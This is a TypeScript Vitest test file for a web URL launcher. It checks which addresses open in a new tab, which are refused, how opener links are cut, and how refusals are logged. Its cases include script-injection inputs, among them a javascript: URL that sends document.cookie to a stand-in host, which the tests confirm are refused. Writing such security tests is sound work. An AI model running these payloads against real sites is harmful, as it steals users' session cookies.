/*
 * Checks which addresses the web launcher opens, refuses or hands to the page's own navigation.
 * Each test gets its launcher from one helper, whose fake window and log record the effects, so no
 * browser is needed. The records are read once the awaited open has settled.
 */
import { describe, expect, it } from "vitest";
import { webUrlLauncher, type LauncherWindow } from "./web_basics";

function rig(development: boolean, popUpBlocked = false) {
  const tabs: { url: string; target: string; tab: { opener: unknown } }[] = [];
  const lines: string[] = [];
  const win: LauncherWindow = {
    open(url, target) {
      if (popUpBlocked) return null;
      // The same object is recorded and returned, so a later write to its opener shows in the
      // record; it starts non-null so that clearing it can be seen.
      const tab = { opener: "the app" as unknown };
      tabs.push({ url, target, tab });
      return tab;
    },
    location: { href: "http://127.0.0.1:8780/" },
  };
  const launcher = webUrlLauncher({ development }, { log: (line) => lines.push(line) }, win);
  return { launcher, tabs, win, lines };
}

describe("webUrlLauncher", () => {
  // Plain http passes on the loopback address in development and is refused for pay.example.uz
  // outside it, while javascript: and data: are refused even in development. A null tab means none
  // was opened.
  it.each([
    // address, development, answer, new tab, page address afterwards
    ["https://t.me/velkora_academy", false, true, "https://t.me/velkora_academy", "http://127.0.0.1:8780/"],
    ["http://127.0.0.1:8786/pay/7", true, true, "http://127.0.0.1:8786/pay/7", "http://127.0.0.1:8780/"],
    ["tel:+998712000000", false, true, null, "tel:+998712000000"],
    ["http://pay.example.uz/pay/7", false, false, null, "http://127.0.0.1:8780/"],
    ["javascript:alert(document.domain)", true, false, null, "http://127.0.0.1:8780/"],
    ["data:text/html,<script>alert(1)</script>", true, false, null, "http://127.0.0.1:8780/"],
  ])("%s (development %s) answers %s", async (url, development, answer, tab, href) => {
    const r = rig(development);
    expect(await r.launcher.open(url)).toBe(answer);
    expect(r.tabs.map((t) => t.url)).toEqual(tab === null ? [] : [tab]);
    expect(r.win.location.href).toBe(href);
  });

  it("cuts the new tab from the app", async () => {
    const r = rig(false);
    await r.launcher.open("https://t.me/velkora_academy");
    expect(r.tabs.map((t) => [t.target, t.tab.opener])).toEqual([["_blank", null]]);
  });

  it("answers false for a blocked pop-up", async () => {
    expect(await rig(false, true).launcher.open("https://t.me/velkora_academy")).toBe(false);
  });

  it("logs a refused address by its scheme alone", async () => {
    const r = rig(true);
    await r.launcher.open("javascript:fetch('//x.test/?c='+document.cookie)");
    // Comparing the whole log proves that nothing after the scheme is written.
    expect(r.lines).toEqual(["Link refused: a javascript: address"]);
  });
});
